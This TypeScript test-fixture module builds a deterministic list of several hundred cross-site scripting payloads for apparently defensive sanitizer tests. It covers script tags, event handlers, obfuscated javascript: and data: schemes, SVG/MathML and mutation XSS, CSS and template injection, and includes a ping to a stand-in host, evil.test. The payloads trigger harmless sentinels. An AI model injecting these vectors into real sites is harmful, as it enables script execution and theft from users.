/**
 * Classic cross-site scripting vectors, each calling one of the sentinels the hostile-content
 * journeys watch (`alert`, `confirm`, `prompt`, `print`, the `__pwned` setter): script tags, event
 * attributes, dangerous link schemes in every attribute that loads or navigates, SVG and MathML
 * tricks, mutation XSS, CSS expressions, template injection and broken markup.
 */

const PAYLOADS = ['alert(1)', 'confirm(1)', 'prompt(1)', 'print()', 'window.__pwned=1', 'top.__pwned=1'] as const;

/**
 * Goes round the six payloads by position: 0 gives `alert(1)`, 5 gives `top.__pwned=1` and 7 gives
 * `confirm(1)`, since 7 % 6 is 1. The fallback is reached only by an index outside the list, such
 * as a negative one. The payloads hold no quotes, blanks, angle brackets or `$`, and a new one has
 * to keep to that: they are written bare as well as inside both kinds of quotes, and `$` can have
 * a meaning of its own in the replacement text of `replace` and `replaceAll`.
 */
const payload = (i: number): string => PAYLOADS[i % PAYLOADS.length] ?? 'alert(1)';
/**
 * The result holds only letters, digits, `+`, `/` and `=`, so it fits in a quoted attribute or a
 * script's string without escaping: `alert(1)` becomes `YWxlcnQoMSk=`. `Buffer` is a Node global,
 * so the module has to be loaded where Node's globals exist.
 */
const base64 = (text: string): string => Buffer.from(text, 'utf8').toString('base64');

/**
 * `fill` replaces `{p}` with the bare payload and `{b}` with a base64 form of it. Each template is
 * written out once per payload, so a line added here adds six vectors.
 */
const SCRIPT_TAGS = [
  '<script>{p}</script>',
  '<SCRIPT>{p}</SCRIPT>',
  '<script type="text/javascript">{p}</script>',
  '<script type="module">{p}</script>',
  '<script>/*</script>*/{p}</script>',
  '<scr<script>ipt>{p}</scr</script>ipt>',
  '</script><script>{p}</script>',
  '"><script>{p}</script>',
  "'><script>{p}</script>",
  '<script src="data:text/javascript,{p}"></script>',
  '<script/src=data:,{p}></script>',
  '<script>{p}//',
  '<<script>{p};//<</script>',
  '<script>eval(atob("{b}"))</script>',
  '<script\n>{p}</script\n>',
  '<!--<script>{p}</script>-->',
];

/** An element and the event attribute that fires on it without a user's gesture, or with one. */
const EVENT_TAGS: ReadonlyArray<[markup: string, event: string]> = [
  ['<img src=x {h}>', 'onerror'],
  ['<img/src=x/{h}>', 'onerror'],
  ['<img src="x" {h} />', 'onerror'],
  ['<svg {h}>', 'onload'],
  ['<svg/{h}>', 'onload'],
  ['<svg><g {h}></g></svg>', 'onload'],
  ['<body {h}>', 'onload'],
  ['<body {h}>', 'onpageshow'],
  ['<iframe {h}></iframe>', 'onload'],
  ['<input autofocus {h}>', 'onfocus'],
  ['<input {h} autofocus>', 'onfocusin'],
  ['<select autofocus {h}>', 'onfocus'],
  ['<textarea autofocus {h}>', 'onfocus'],
  ['<keygen autofocus {h}>', 'onfocus'],
  ['<details open {h}>', 'ontoggle'],
  ['<video src=x {h}>', 'onerror'],
  ['<audio src=x {h}>', 'onerror'],
  ['<video><source {h}></video>', 'onerror'],
  ['<marquee {h}>x</marquee>', 'onstart'],
  ['<object data=x {h}>', 'onerror'],
  ['<embed src=x {h}>', 'onload'],
  ['<div {h}>x</div>', 'onmouseover'],
  ['<a {h}>x</a>', 'onclick'],
  ['<button {h}>x</button>', 'onpointerenter'],
  ['<math><mtext {h}>x</mtext></math>', 'onmouseover'],
  ['<style {h}></style>', 'onload'],
  ['<link rel=stylesheet href=x {h}>', 'onerror'],
  ['<picture><source srcset=x><img src=x {h}></picture>', 'onerror'],
  ['<input type=image src=x {h}>', 'onerror'],
  ['<div style="animation-name:spin;animation-duration:1s" {h}>', 'onanimationstart'],
  ['<svg><animate {h} attributeName=x dur=1s>', 'onbegin'],
  ['<svg><set {h} attributeName=x to=1>', 'onbegin'],
  ['<frameset {h}>', 'onload'],
  ['<table background=x {h}>', 'onerror'],
  ['<p {h}>x</p>', 'onwheel'],
  ['<span contenteditable {h}>x</span>', 'oninput'],
];

/** The ways an event attribute is written: quoted, bare, in capitals, with its code entity-encoded. */
const HANDLER_FORMS: ReadonlyArray<(event: string, code: string) => string> = [
  (e, c) => `${e}=${c}`,
  (e, c) => `${e}="${c}"`,
  (e, c) => `${e.toUpperCase()}='${c}'`,
  (e, c) => `${e}="${[...c].map((ch) => `&#${ch.charCodeAt(0)};`).join('')}"`,
];

/** The forms of a script address: plain, disguised by case, blanks, control characters and entities. */
const SCHEMES = [
  'javascript:{p}',
  'JaVaScRiPt:{p}',
  ' javascript:{p}',
  'java\tscript:{p}',
  'java\nscript:{p}',
  'jav&#x09;ascript:{p}',
  '&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;{p}',
  '&#x6A;avascript:{p}',
  'javascript&colon;{p}',
  '\u0001javascript:{p}',
  'javascript://%0a{p}',
  'data:text/html,<script>{p}</script>',
  'data:text/html;base64,{b}',
  'data:application/javascript,{p}',
  'data:image/svg+xml;base64,{s}',
  'vbscript:msgbox(1)',
  'livescript:{p}',
];

/** Every attribute that follows or loads an address. */
const URL_SINKS = [
  '<a href="{u}">x</a>',
  '<a href="{u}" target=_self>x</a>',
  '<iframe src="{u}"></iframe>',
  '<embed src="{u}">',
  '<object data="{u}"></object>',
  '<form action="{u}"><input type=submit></form>',
  '<button formaction="{u}">x</button>',
  '<math href="{u}">x</math>',
  '<svg><a xlink:href="{u}"><text x=20 y=20>x</text></a></svg>',
  '<img src="{u}">',
  '<area href="{u}">',
  '<base href="{u}">',
  '<meta http-equiv="refresh" content="0;url={u}">',
  '<link rel=import href="{u}">',
  '<video poster="{u}"></video>',
  '<input type=image src="{u}">',
  '<isindex action="{u}">',
  '<blockquote cite="{u}">x</blockquote>',
];

/**
 * Vectors whose exact shape matters, written out in full with their code in place: they are not
 * passed through `fill`, so a `{p}` here would stay as it is. Those with `${...}` must stay in
 * ordinary quotes, since in a template literal the code would run as this module loads. Some call
 * no sentinel and show themselves otherwise: `{{7*7}}` would be drawn as 49 if a template
 * evaluated it, and the unclosed tags test what happens to the markup after them.
 */
const HANDCRAFTED = [
  // SVG and MathML
  '<svg><script>alert(1)</script></svg>',
  '<svg><script xlink:href="data:,alert(1)"></script></svg>',
  '<svg><use href="data:image/svg+xml,<svg id=x xmlns=http://www.w3.org/2000/svg><image href=1 onerror=alert(1) /></svg>#x"></use></svg>',
  '<svg><foreignObject><iframe srcdoc="<script>top.__pwned=1</script>"></iframe></foreignObject></svg>',
  '<svg><foreignObject><img src=x onerror=alert(1)></foreignObject></svg>',
  '<svg><desc><![CDATA[</desc><script>alert(1)</script>]]></svg>',
  '<svg><style><img src=x onerror=alert(1)></style></svg>',
  '<svg><animate xlink:href=#x attributeName=href values=javascript:alert(1) /><a id=x><text x=20 y=20>x</text></a></svg>',
  '<svg><handler xmlns:ev="http://www.w3.org/2001/xml-events" ev:event="load">alert(1)</handler></svg>',
  '<svg xmlns="http://www.w3.org/2000/svg"><image href="x" onerror="confirm(1)"/></svg>',
  '<math><maction actiontype="statusline#" xlink:href="javascript:alert(1)">x</maction></math>',
  '<math><mi xlink:href="javascript:alert(1)">x</mi></math>',
  '<math><mi//xlink:href="data:x,<script>alert(1)</script>">x</mi></math>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>',
  '<math><annotation-xml encoding="text/html"><img src=x onerror=alert(1)></annotation-xml></math>',
  // mutation XSS
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
  '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
  '<svg><p><style><a id="</style><img src=1 onerror=alert(1)>">',
  '<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=alert(1)>"></style></h1>',
  '<listing>&lt;img src=1 onerror=alert(1)&gt;</listing>',
  '<xmp><img src=x onerror=alert(1)></xmp>',
  '<noembed><img title="</noembed><img src=x onerror=alert(1)>"></noembed>',
  '<noframes><img title="</noframes><img src=x onerror=alert(1)>"></noframes>',
  '<iframe><img title="</iframe><img src=x onerror=alert(1)>"></iframe>',
  '<textarea><img title="</textarea><img src=x onerror=alert(1)>"></textarea>',
  '<title><img title="</title><img src=x onerror=alert(1)>"></title>',
  '<template><img src=x onerror=alert(1)></template>',
  '<!--<img src="--><img src=x onerror=alert(1)//">',
  '<a title="</a><img src=x onerror=alert(1)>">x</a>',
  '<table><td><svg><image href=x onerror=alert(1)>',
  '<select><template shadowrootmode=open><img src=x onerror=alert(1)></template></select>',
  '<div><template shadowrootmode="open"><img src=x onerror=alert(1)></template></div>',
  '<p id="</p><img src=x onerror=alert(1)>">x</p>',
  '<object><param name="src" value="javascript:alert(1)"></object>',
  // CSS
  '<div style="width:expression(alert(1))">x</div>',
  '<p style="x:\\65xpression(alert(1))">x</p>',
  '<div style="background:url(javascript:alert(1))">x</div>',
  '<div style="background-image:url(&quot;javascript:alert(1)&quot;)">x</div>',
  '<style>@import "javascript:alert(1)";</style>',
  '<style>body{background:url("javascript:alert(1)")}</style>',
  '<style>*{-moz-binding:url("http://x.test/xss.xml#x")}</style>',
  '<div style="behavior:url(x.htc)">x</div>',
  '<link rel="stylesheet" href="javascript:alert(1)">',
  '<style>@keyframes x{}</style><div style="animation-name:x" onanimationstart="alert(1)"></div>',
  '<style>img{background:url(x)}</style><img src=x onerror=alert(1)>',
  // template injection
  '{{7*7}}',
  "{{constructor.constructor('alert(1)')()}}",
  "{{$on.constructor('alert(1)')()}}",
  "{{_c.constructor('alert(1)')()}}",
  "{{_openBlock.constructor('alert(1)')()}}",
  "{{this.constructor.constructor('alert(1)')()}}",
  "{{$emit.constructor('alert(1)')()}}",
  '${alert(1)}',
  '`${alert(1)}`',
  '#{alert(1)}',
  '<%= alert(1) %>',
  '[[${alert(1)}]]',
  '{{{alert(1)}}}',
  '{% raw %}{{alert(1)}}{% endraw %}',
  '<div v-html="\'<img src=x onerror=alert(1)>\'"></div>',
  '<div v-on:click="alert(1)">x</div>',
  '<div @click="alert(1)">x</div>',
  '<div :title="alert(1)">x</div>',
  '<img src=x :onerror="alert(1)">',
  '<div ng-app ng-csp><input autofocus ng-focus="$event.view.alert(1)"></div>',
  // broken markup
  '<img src=x onerror=alert(1)//',
  '<img src="x" onerror="alert(1)"',
  '<img """><script>alert(1)</script>">',
  '<a href="javascript:alert(1)',
  '</textarea><script>alert(1)</script>',
  '"><img src=x onerror=alert(1)>',
  "'-alert(1)-'",
  '";alert(1);//',
  '<img\tsrc=x\nonerror=alert(1)>',
  '<img src=`x`onerror=alert(1)>',
  '<svg/onload=alert(1)',
  '<iframe src="javascript:alert(1)"',
  '<!--',
  '<![CDATA[<script>alert(1)</script>]]>',
  '<!DOCTYPE html><html><body onload=alert(1)>',
  '</p></div></body></html><script>alert(1)</script>',
  '<b><i>unclosed',
  '<a href="https://x.test">unclosed link',
  '<<img src=x onerror=alert(1)>>',
  '<img src=x onerror=alert(1)><!--',
  '<div id="x"></div><div id="x"></div><form id=cleanCache><input name=nav></form>',
  '<a href="https://x.test" onclick="alert(1)" target="_self" rel="opener">x</a>',
  '<a href="https://x.test" ping="https://evil.test">x</a>',
  '<a href="https://x.test"><img src=x onerror=alert(1)></a>',
  '<img src="https://x.test/a.png" srcset="javascript:alert(1) 1x">',
  '<img src="https://x.test/a.png" onload="alert(1)">',
];

/**
 * Puts payload `i` into a script template or a script address, at every place its placeholders
 * stand. A template with no placeholder comes back unchanged: `vbscript:msgbox(1)` is the same for
 * any `i`.
 */
function fill(template: string, i: number): string {
  const p = payload(i);
  // What `{b}` has to hold depends on who decodes it. `atob` hands its text to `eval`, which needs
  // bare code; a `data:text/html` address is opened as a page, where bare code would be mere text,
  // so there it is wrapped in a script element. The word `atob` in the template is what tells the
  // two apart. `{s}` is a whole SVG document, with the namespace it needs to be read as SVG when
  // it stands alone, and its `onload` runs the payload.
  return template
    .replaceAll('{p}', p)
    .replaceAll('{b}', base64(template.includes('atob') ? p : `<script>${p}</script>`))
    .replaceAll('{s}', base64(`<svg xmlns="http://www.w3.org/2000/svg" onload="${p}"/>`));
}

/**
 * Joins the four groups in a fixed order with nothing random, so a vector has the same place in
 * the list on every run. The templates give 16 × 6 = 96 script tags, 36 × 4 = 144 event attributes
 * and 17 × 18 = 306 addresses, and the handcrafted ones follow.
 */
function build(): string[] {
  const out: string[] = [];
  // Only this group meets every payload with every template; the larger ones below take turns
  // through the payloads, to keep the list from growing sixfold.
  SCRIPT_TAGS.forEach((template) => PAYLOADS.forEach((_, i) => out.push(fill(template, i))));
  // Adding the two positions shifts the payload from one form to the next: the tag at 4 takes
  // payloads 4, 5, 0 and 1 for its four forms. `replace` changes the first `{h}` only, so a markup
  // can hold just one.
  EVENT_TAGS.forEach(([markup, event], t) =>
    HANDLER_FORMS.forEach((form, f) => out.push(markup.replace('{h}', form(event, payload(t + f))))),
  );
  // Each sink has its address inside double quotes, so a double quote in the address is written as
  // `&quot;`, or it would end the attribute early. That is done after `fill`, to cover what `fill`
  // puts in as well. `&` and `<` are left alone: escaping `&` would spoil the schemes that are
  // disguised with entities. The scheme at 2 in the sink at 5 takes payload 7 % 6 = 1,
  // `confirm(1)`.
  SCHEMES.forEach((scheme, s) =>
    URL_SINKS.forEach((sink, k) => out.push(sink.replace('{u}', fill(scheme, s + k).replaceAll('"', '&quot;')))),
  );
  // Spread into the arguments of one call, which suits a list of this size.
  out.push(...HANDCRAFTED);
  return out;
}

/**
 * Built once, as the module loads, and shared by all that import it; `readonly` is checked by the
 * compiler only and does not freeze the array. Repeats are not removed here: `HOSTILE_STRINGS`
 * does that when it joins this list to the other one.
 */
export const XSS_VECTORS: readonly string[] = build();
